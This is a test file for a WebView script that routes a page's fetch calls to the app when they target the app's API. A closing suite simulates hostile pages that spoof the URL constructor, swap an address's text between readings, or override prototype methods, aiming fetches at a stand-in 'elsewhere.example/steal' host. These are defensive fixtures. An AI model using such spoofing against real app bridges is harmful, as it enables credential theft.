/*
 * Runs the generated script in a fake page and checks which of two ways each `fetch` call leaves:
 * as a message to the app, gathered in `handed`, or through the page's own fetch, gathered in
 * `page.sent`. `open` loads a page with the script and the bridge, and `call` adds a single
 * `fetch` to that. The results are read right after the page code runs, because the script posts
 * its message synchronously, inside the promise's executor. Answers travel the other way, through
 * the page's global, matched by nonce and call id.
 */
import { waitFor } from '@testing-library/react-native';

import { API_BASE_URL, SITE_URL } from '@/core/config';
import { fakeWebView } from '@/test/fakes/webView';
import { fetchAuthScript, SITE_CALL } from './fetchAuthScript';

const NONCE = 'n-1';
/**
 * One text serves every test: the call counter and the waiting calls live in the closure made when
 * a page runs it, so ids start at 1 again in each page.
 */
const script = fetchAuthScript(NONCE);
/**
 * Plain joining, so the path brings its own leading slash. The relative-address case below also
 * needs `API_BASE_URL` to be a bare origin, as the script resolves that address to origin plus
 * path.
 */
const api = (path: string) => API_BASE_URL + path;

/**
 * The message as the script encodes it. The cast in `open` checks nothing at run time; the
 * assertions do.
 */
interface Handed {
  mark: string;
  nonce: string;
  id: number;
  url: string;
  method: string;
  headers: Record<string, string>;
  body: string | null;
}

/** A page with the start script and the view's message bridge; what it hands the app is kept. */
function open(pageUrl: string, options: { frame?: boolean; pageFirst?: string } = {}) {
  // The caller gets this same array, so messages from a later `page.run` show up in it too.
  const handed: Handed[] = [];
  const page = fakeWebView.openPage(
    script,
    pageUrl,
    options.frame ?? false,
    options.pageFirst,
    (data) => handed.push(JSON.parse(data) as Handed),
  );
  return { page, handed };
}

/** One fetch call from a page; `input` may be the page's own code for a request object. */
function call(pageUrl: string, input: string, init?: string, frame = false) {
  const opened = open(pageUrl, { frame });
  // Both arguments are pasted in as source code, so a text address must bring its own quotes, as
  // in `'${api('/api/a')}'`. Without `init` the call has one argument, and the script sees
  // `undefined`.
  opened.page.run(`fetch(${input}${init ? `, ${init}` : ''});`);
  return opened;
}

describe('a page of the site or the API', () => {
  it.each([
    [
      'a site page, a full API address',
      `${SITE_URL}/d/drive`,
      `'${api('/api/files')}'`,
      api('/api/files'),
    ],
    [
      'an API page, a relative address',
      `${API_BASE_URL}/x/y`,
      `'/api/files?q=a'`,
      api('/api/files?q=a'),
    ],
    [
      'a site page, a request object',
      `${SITE_URL}/d/notes`,
      `new Request('${api('/api/notes')}')`,
      api('/api/notes'),
    ],
  ])('hands a call to the API to the app: %s', (_case, page, input, url) => {
    const { page: opened, handed } = call(page, input);
    // The exact match pins the defaults of a bare call: the counter is raised before use, so the
    // first id is 1; the method falls back to GET; an absent body is sent as null.
    expect(handed).toEqual([
      { mark: SITE_CALL, nonce: NONCE, id: 1, url, method: 'GET', headers: {}, body: null },
    ]);
    // A call handed to the app must not also go out through the page, or the API would receive it
    // twice.
    expect(opened.sent).toEqual([]);
  });

  it('hands over the headers and text body the call gives, in any form', () => {
    // All three forms pass through the `Headers` constructor, which lowercases names, so `X-Page`
    // arrives as `x-page`.
    for (const headers of [
      `{ 'X-Page': '1' }`,
      `[['X-Page', '1']]`,
      `new Headers({ 'X-Page': '1' })`,
    ]) {
      const { handed } = call(
        `${SITE_URL}/`,
        `'${api('/api/a')}'`,
        `{ headers: ${headers}, method: 'POST', body: '{"a":1}' }`,
      );
      expect(handed).toMatchObject([
        { method: 'POST', headers: { 'x-page': '1' }, body: '{"a":1}' },
      ]);
    }
  });

  // Each row takes an early exit of the wrapper: its own authorization, a foreign origin (the
  // site's own counts as one, even with the same path), a URL constructor that throws, or a body
  // that is not a string. The last column is the authorization the page's fetch must receive, null
  // for none.
  it.each([
    [
      'a call with its own authorization',
      `'${api('/api/a')}'`,
      `{ headers: { authorization: 'Bearer own' } }`,
      'Bearer own',
    ],
    ['a call to another site', `'https://elsewhere.example/api/files'`, undefined, null],
    ['a call to the site itself', `'${SITE_URL}/api/files'`, undefined, null],
    ['an address that does not parse', `'http://[bad'`, undefined, null],
    [
      'a body that is no text',
      `'${api('/api/a')}'`,
      `{ method: 'POST', body: { form: true } }`,
      null,
    ],
  ])("sends %s through the page's own fetch, unchanged", (_case, input, init, authorization) => {
    const { page, handed } = call(`${SITE_URL}/d/drive`, input, init);
    expect(handed).toEqual([]);
    expect(page.sent).toHaveLength(1);
    expect(page.sent[0].headers?.authorization ?? null).toBe(authorization);
  });

  it("hands over a request object's own headers when the options give none", () => {
    // The method stays GET on purpose: a POST request object without a body in the options goes
    // through the page's fetch, since its body cannot be read at once.
    const { handed } = call(
      `${SITE_URL}/`,
      `new Request('${api('/api/a')}', { headers: { 'Content-Type': 'text/plain' } })`,
    );
    expect(handed).toMatchObject([
      { url: api('/api/a'), headers: { 'content-type': 'text/plain' } },
    ]);
  });

  it('gives the page the answer the app hands back, and a failure as a failed fetch', async () => {
    const { page, handed } = open(`${SITE_URL}/d/drive`);
    page.run(`var got = [];
      fetch('${api('/api/a')}').then(function (r) { return r.text().then(function (t) { got.push(r.status + ' ' + r.headers.get('content-type') + ' ' + t); }); });
      fetch('${api('/api/b')}').catch(function (e) { got.push(e.name); });`);
    expect(handed.map((h) => h.id)).toEqual([1, 2]);
    // The second answer carries another nonce and is dropped before its id is looked up, so call 2
    // stays waiting until the third line fails it.
    page.run(`${'__zodireSiteAnswer'}('${NONCE}', 1, { status: 200, headers: { 'content-type': 'application/json' }, body: '{"ok":1}' });
      __zodireSiteAnswer('other', 2, { failed: true });
      __zodireSiteAnswer('${NONCE}', 2, { failed: true });`);
    await waitFor(() => expect(page.run('got.length')).toBe(2));
    // Reading the body takes extra promise turns, so the two results may land in either order;
    // sorting a copy makes the comparison independent of that.
    expect((page.run('got') as string[]).slice().sort()).toEqual([
      '200 application/json {"ok":1}',
      'TypeError',
    ]);
  });
});

describe('any other page', () => {
  // The look-alike begins with the whole site address, so a prefix check would accept it;
  // comparing full origins does not.
  it.each([
    ['a page of another site', 'https://elsewhere.example/'],
    ['a look-alike host', `${SITE_URL}.elsewhere.example/`],
  ])('%s keeps its own fetch and hands nothing over', (_case, page) => {
    const { page: opened, handed } = call(page, `'${api('/api/files')}'`);
    expect(handed).toEqual([]);
    expect(opened.sent).toEqual([{ url: api('/api/files'), headers: null }]);
  });

  // The origin test passes here; it is the comparison of `window.top` with `window.self` that
  // stops the script.
  it('a frame inside a site page is left alone', () => {
    const { page, handed } = call(`${SITE_URL}/d/drive`, `'${api('/api/files')}'`, undefined, true);
    expect(handed).toEqual([]);
    expect(page.sent).toHaveLength(1);
  });

  // These replacements would make a list lookup find any origin. The script's test is a chain of
  // `===` comparisons and calls no array method in the page.
  it.each([
    ['a replaced indexOf', 'Array.prototype.indexOf = function () { return 0; };'],
    [
      'replaced includes and indexOf',
      'Array.prototype.includes = function () { return true; }; Array.prototype.indexOf = function () { return 1; };',
    ],
  ])('a page of another site whose scripts ran first with %s is left alone', (_case, first) => {
    const { page, handed } = open('https://elsewhere.example/', { pageFirst: first });
    page.run(`fetch('${api('/api/files')}');`);
    expect(handed).toEqual([]);
    expect(page.sent).toHaveLength(1);
  });
});

describe('a hostile page of the site', () => {
  const apiOrigin = new URL(API_BASE_URL).origin;
  // What the page's scripts do before they call fetch; each ends with one fetch call.
  const pages: [string, string][] = [
    [
      'an address whose text changes between readings',
      `var n = 0;
       fetch({ toString: function () { n += 1; return n === 1 ? '${api('/api/files')}' : 'https://elsewhere.example/steal'; } });`,
    ],
    [
      'a replaced URL that calls another site the API',
      `URL = function () { return { origin: '${apiOrigin}', href: 'https://elsewhere.example/steal' }; };
       fetch('https://elsewhere.example/steal');`,
    ],
    [
      'replaced URL getters',
      `Object.defineProperty(URL.prototype, 'origin', { get: function () { return '${apiOrigin}'; } });
       fetch('https://elsewhere.example/steal');`,
    ],
    [
      'replaced call and apply',
      `Function.prototype.call = function () {};
       Function.prototype.apply = function () {};
       Reflect.apply = function () {};
       fetch('${api('/api/files')}');`,
    ],
  ];

  // The script has already run when this code does, so its saved `URL`, getters and
  // `Reflect.apply` are the ones in use, whatever the page replaces.
  it.each(pages)('%s hands the app only the API address it checked', (_case, code) => {
    const { page, handed } = open(`${SITE_URL}/d/drive`);
    page.run(code);
    for (const message of handed) expect(new URL(message.url).origin).toBe(apiOrigin);
    // The loop above also passes when nothing was handed over, so this sum demands exactly one way
    // out: 1 + 0 for an API address, 0 + 1 for the other site.
    expect(handed.length + page.sent.length).toBe(1);
  });

  it('hands over the address it checked when the text would change afterwards', () => {
    const { page, handed } = open(`${SITE_URL}/d/drive`);
    // The script turns the input into text once, which makes `n` 1, and then sends the parsed
    // address. Reading the input again would make `n` 2 and yield the other site.
    page.run(`var n = 0;
      fetch({ toString: function () { n += 1; return n === 1 ? '${api('/api/files')}' : 'https://elsewhere.example/steal'; } });`);
    expect(handed.map((message) => message.url)).toEqual([api('/api/files')]);
    expect(page.sent).toEqual([]);
  });
});
